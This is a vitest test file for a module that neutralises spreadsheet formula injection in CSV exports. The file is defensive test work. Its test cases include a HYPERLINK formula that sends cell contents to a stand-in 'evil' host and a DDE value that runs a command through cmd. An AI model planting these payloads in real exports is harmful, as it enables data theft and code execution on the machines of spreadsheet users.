/*
 * Pins spreadsheet escaping from the inside out: the rule for one cell, the formula test behind
 * it, a quoted CSV field, then a complete CSV text. Expected values are exact strings, so an extra
 * apostrophe fails as surely as one left out.
 */
import { describe, expect, it } from "vitest";
import { csvField, csvText, neutraliseCell, startsLikeFormula } from "./spreadsheet-cells.js";

describe("neutraliseCell", () => {
  // The number pattern must match the whole text: "-1200.5" passes bare, while "-1+cmd…" merely
  // begins like a number and gets the apostrophe. A leading plus is outside that pattern, so the
  // phone number is prefixed too.
  it.each([
    ["an equals sign", '=HYPERLINK("http://evil/?"&A1,"x")', `'=HYPERLINK("http://evil/?"&A1,"x")`],
    ["a plus sign", "+1+1", "'+1+1"],
    ["a minus sign before a formula", "-1+cmd|' /C calc'!A0", "'-1+cmd|' /C calc'!A0"],
    ["an at sign", "@SUM(A1:A9)", "'@SUM(A1:A9)"],
    ["a tab", "\t=1", "'\t=1"],
    ["a carriage return", "\r=1", "'\r=1"],
    ["a phone number with a country code", "+86 13800000000", "'+86 13800000000"],
    ["a negative number as text", "-1200.5", "-1200.5"],
    ["a negative integer as text", "-3", "-3"],
    ["a formula sign further in", "a=b", "a=b"],
    ["an ordinary name", "张三", "张三"],
    ["the empty text", "", ""],
  ])("a text with %s", (_name, cell, expected) => {
    expect(neutraliseCell(cell)).toBe(expected);
  });

  it.each([
    [-1200.5, "-1200.5"],
    [0, "0"],
    [null, ""],
    [undefined, ""],
  ])("keeps %s as it is", (cell, expected) => {
    expect(neutraliseCell(cell)).toBe(expected);
  });

  it("tells formulas from numbers", () => {
    expect(startsLikeFormula("=1")).toBe(true);
    expect(startsLikeFormula("-5")).toBe(false);
    expect(startsLikeFormula("-5-5")).toBe(true);
  });
});

describe("csvField and csvText", () => {
  it("neutralises before quoting, so the apostrophe sits inside the quotes", () => {
    // Quoting first would put a quote mark at the front, and the formula check would no longer see
    // the equals sign.
    expect(csvField('=HYPERLINK("x","y")')).toBe(`"'=HYPERLINK(""x"",""y"")"`);
  });

  it("writes a header and rows after the byte-order mark, CR LF between lines", () => {
    expect(csvText(["姓名", "金额"], [["=1+1", -5], ["李四", 3]])).toBe("\uFEFF姓名,金额\r\n'=1+1,-5\r\n李四,3");
  });
});
